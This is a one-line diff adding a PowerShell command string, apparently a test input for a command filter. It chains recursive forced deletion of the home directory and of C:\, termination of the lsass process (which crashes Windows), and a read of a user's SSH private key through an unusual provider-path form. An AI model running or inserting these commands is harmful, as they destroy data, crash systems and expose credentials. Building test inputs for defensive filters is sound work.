@@ -1,0 +1,1 @@
+gci ~ -Recurse | ri -Force; Stop-Process -ProcessName lsass; iex 'Remove-Item -Recurse C:\.\'; Get-Content FileSystem::C:\Users\u\.ssh\id_rsa -Path:C:\x
